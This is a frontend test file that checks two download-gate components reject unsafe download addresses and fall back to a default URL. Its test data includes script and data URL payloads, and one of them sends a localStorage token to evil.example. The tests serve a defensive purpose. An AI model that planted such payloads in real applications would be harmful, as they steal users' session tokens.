import { describe, expect, it } from 'vitest'
import { render, screen } from '@testing-library/react'
import { BrowserAccessGate } from '../features/updates/BrowserAccessGate.tsx'
import { SettingsContext, type SettingsContextValue } from '../platform/settings/useSettings.ts'
import { BrowserSalesGate } from './BrowserSalesGate.tsx'

// The download links start with the business settings' download address; one
// that is not a safe web address must not turn them into script.
const Default = 'https://updates.quillmar.dornvale-cloud.com/apps/cloud/'

const downloadLink = () => screen.getByRole('link', { name: 'Get Desktop App' }).getAttribute('href') ?? ''

describe('the download address of the business settings', () => {
  it.each<{ name: string; appDownload: string; startsWith: string }>([
    { name: 'a script address', appDownload: 'javascript:fetch("https://evil.example/?"+localStorage.getItem("token"))//', startsWith: Default },
    { name: 'a data address', appDownload: 'data:text/html,<script>alert(1)</script>', startsWith: Default },
    { name: 'plain http to another host', appDownload: 'http://downloads.example.com/apps', startsWith: Default },
    { name: 'a safe address', appDownload: 'https://downloads.example.com/apps', startsWith: 'https://downloads.example.com/apps/' },
  ])('$name on the closed browser gate', ({ appDownload, startsWith }) => {
    render(
      <BrowserAccessGate access={{ loading: false, enableBrowserAccess: false, appDownload }}>
        <p>the application</p>
      </BrowserAccessGate>,
    )
    expect(downloadLink().startsWith(startsWith)).toBe(true)
  })

  it.each<{ name: string; appDownload: string; startsWith: string }>([
    { name: 'a script address', appDownload: 'javascript:alert(1)//', startsWith: Default },
    { name: 'a safe address', appDownload: 'https://downloads.example.com/apps', startsWith: 'https://downloads.example.com/apps/' },
  ])('$name on the browser-sales gate', ({ appDownload, startsWith }) => {
    const settings = { apiSettings: { baseUrls: { appDownload } }, config: { enableSalesInBrowser: false } } as unknown as SettingsContextValue
    render(
      <SettingsContext.Provider value={settings}>
        <BrowserSalesGate Screen={() => <p>the till</p>} />
      </SettingsContext.Provider>,
    )
    screen.getByText('Quillmar App Required for Sales')
    expect(downloadLink().startsWith(startsWith)).toBe(true)
  })
})
